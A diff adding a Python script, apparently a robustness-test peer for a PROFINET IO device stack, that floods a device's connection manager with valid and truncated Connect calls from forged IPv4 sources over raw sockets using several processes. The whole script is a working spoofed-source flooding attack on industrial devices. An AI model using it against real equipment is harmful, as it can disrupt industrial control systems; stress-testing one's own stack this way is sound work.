@@ -1,0 +1,73 @@
+#!/usr/bin/python3
+"""A hostile station flooding the connection manager's port with Connect
+calls from forged IPv4 sources, over plain raw sockets: Ethernet, IPv4 and
+UDP headers written here around two calls scapy's pnio_rpc layers build
+once, a sound Connect of the device's 13-slot plan and one whose blocks
+are cut short, each from every source. Each of several processes sends
+the frames in turn, back to back, for a while.
+
+Usage: connect_flood.py <source dir> <interface> <device MAC> <device IP>
+       <first source IP> <sources> <seconds> <processes>
+Prints "connect_frames=<n>", the frames sent in all.
+"""
+import multiprocessing
+import os
+import socket
+import struct
+import sys
+import time
+
+sys.path.insert(0, os.path.join(sys.argv[1], "libs/pnio/test/peers"))
+import pnio_requests as pn  # noqa: E402
+from scapy.all import get_if_hwaddr  # noqa: E402
+
+IFACE, DEVICE_MAC, DEVICE_IP = sys.argv[2], sys.argv[3], sys.argv[4]
+FIRST, SOURCES = struct.unpack("!I", socket.inet_aton(sys.argv[5]))[0], int(sys.argv[6])
+SECONDS, PROCESSES = float(sys.argv[7]), int(sys.argv[8])
+
+
+def checksum(header):
+    total = sum(struct.unpack("!%dH" % (len(header) // 2), header))
+    while total >> 16:
+        total = (total & 0xFFFF) + (total >> 16)
+    return ~total & 0xFFFF
+
+
+def frame(source_ip, payload):
+    # UDP without its optional checksum; the IPv4 header's own is needed.
+    udp = struct.pack("!HHHH", 34964, 34964, 8 + len(payload), 0) + payload
+    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0x4000, 64, 17, 0,
+                     struct.pack("!I", source_ip), socket.inet_aton(DEVICE_IP))
+    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
+    own = bytes.fromhex(get_if_hwaddr(IFACE).replace(":", ""))
+    return bytes.fromhex(DEVICE_MAC.replace(":", "")) + own + b"\x08\x00" + ip + udp
+
+
+SOUND = bytes(pn.rpc(0, pn.connect_blocks(pn.device_plan()), seq=1))
+CALLS = [SOUND, SOUND[:-40]]
+
+
+def flood(frames, index, counts):
+    s = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
+    s.bind((IFACE, 0))
+    sent = 0
+    end = time.monotonic() + SECONDS
+    while time.monotonic() < end:
+        for data in frames:
+            try:
+                s.send(data)
+                sent += 1
+            except OSError:
+                pass
+    counts[index] = sent
+
+
+if __name__ == "__main__":
+    frames = [frame(FIRST + k, c) for k in range(SOURCES) for c in CALLS]
+    counts = multiprocessing.Array("q", PROCESSES)
+    workers = [multiprocessing.Process(target=flood, args=(frames, k, counts)) for k in range(PROCESSES)]
+    for w in workers:
+        w.start()
+    for w in workers:
+        w.join()
+    print("connect_frames=%d" % sum(counts), flush=True)
